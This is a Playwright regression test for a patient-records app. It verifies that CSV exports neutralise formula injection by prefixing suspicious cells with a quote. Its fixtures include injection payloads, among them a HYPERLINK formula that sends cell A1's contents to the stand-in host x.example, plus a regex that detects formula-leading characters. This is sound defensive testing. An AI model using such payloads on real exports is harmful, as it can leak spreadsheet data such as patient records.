import { readFileSync } from 'node:fs';
import { parse } from 'csv-parse/sync';
import { readZipWithPython } from '../test/read_zip';
import { createPatient, openApp, topPage } from './app';
import { expect, test } from './fixtures';

const NAME = '=1+2';
const FIRST_NAME = '@SUM(A1)';
/**
 * The comma and the double quotes also put the CSV quoting to work: the parsed cell must come back
 * whole.
 */
const NOTES = '=HYPERLINK("http://x.example/?q="&A1,"open")';

test('regression: names and notes typed as spreadsheet formulas are exported as text, not as formulas', async ({
  page,
}) => {
  await openApp(page);
  await createPatient(page, { name: NAME, firstName: FIRST_NAME });
  const patientId = await page.evaluate(
    async (name) => (await window.zelvio.patients.getAllPatients()).find((p) => p.name === name)!.id!,
    NAME,
  );
  await page.evaluate(
    ({ id, notes }) =>
      window.zelvio.scores.insertScore(
        new window.zelvio.Score({
          id: null,
          creationDate: '2026-03-04 10:30',
          elevationAngleInjured: -12.5,
          elevationAngleHealthy: 170,
          bbScore: 87.5,
          notes,
          patientId: id,
          isExcluded: false,
        }),
      ),
    { id: patientId, notes: NOTES },
  );

  await topPage(page).locator('ion-item', { hasText: FIRST_NAME }).click();
  await expect(topPage(page).getByText('Patient profile', { exact: true })).toBeVisible();
  const download = page.waitForEvent('download');
  await topPage(page).getByRole('button', { name: "Export the patient's data" }).click();
  await page.getByRole('button', { name: 'ZIP of CSV files' }).click();
  const archive = readZipWithPython(readFileSync(await (await download).path()));

  const scoreFile = archive.find((e) => e.name === 'score1/csv-2026-03-04 10:30.csv');
  expect(scoreFile).toBeDefined();
  const [header, row] = parse(scoreFile!.data.toString('utf8')) as string[][];
  expect(header).toEqual([
    'Patient name',
    'Patient first name',
    'creationDate',
    'B-B Score',
    'Elevation angle healthy',
    'Elevation angle injured',
    'notes',
  ]);
  // No cell of any file begins as a spreadsheet formula would, the negative figure apart.
  for (const entry of archive.filter((e) => e.name.endsWith('.csv'))) {
    const rows = parse(entry.data.toString('utf8')) as string[][];
    for (const cell of rows.flat()) {
      if (/^-\d/.test(cell) && Number.isFinite(Number(cell))) continue;
      expect(cell, `a cell of ${entry.name}`).not.toMatch(/^[=+\-@\t\r]/);
    }
  }
  // The names and notes are still there to read, behind the mark that makes them text.
  expect(row).toEqual([
    `'${NAME}`,
    `'${FIRST_NAME}`,
    '2026-03-04 10:30',
    '87.5',
    '170.0',
    '-12.5',
    `'${NOTES}`,
  ]);
});
